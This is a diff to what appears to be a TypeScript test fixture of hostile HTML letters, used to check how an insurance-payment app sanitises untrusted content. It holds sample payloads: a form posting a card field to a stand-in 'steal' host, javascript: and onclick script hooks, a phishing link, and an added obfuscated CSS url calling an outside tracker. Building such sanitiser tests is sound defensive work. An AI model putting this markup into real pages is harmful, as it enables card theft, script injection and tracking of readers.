@@ -36,7 +36,10 @@ export const HOSTILE_LETTER_HTML =
   `<form action="https://outside.example/steal" method="post"><input name="card" value="1"><button>提交</button></form>` +
   `<a href="javascript:parent.postMessage('link ran','*')" id="scriptLink">点击查看</a> ` +
   `<a href="https://outside.example/phish" id="outsideLink">领取奖励</a>` +
-  `<p onclick="parent.postMessage('click ran','*')">交费金额 &gt; 0 元</p>`;
+  `<p onclick="parent.postMessage('click ran','*')">交费金额 &gt; 0 元</p>` +
+  String.raw`<p style="background:u\72l(https://tracker.outside.example/escaped.gif)">交费提示</p>` +
+  `<a href="#notes" id="toNotes">查看交费说明</a><div style="height:2000px"></div>` +
+  `<p id="notes">交费说明：逾期未交纳保险费的，保单效力可能中止。</p>`;
 
 const letter = (requestType: string, reportId: string, record: Rec, html: string): SeedLetter => ({
   requestType,
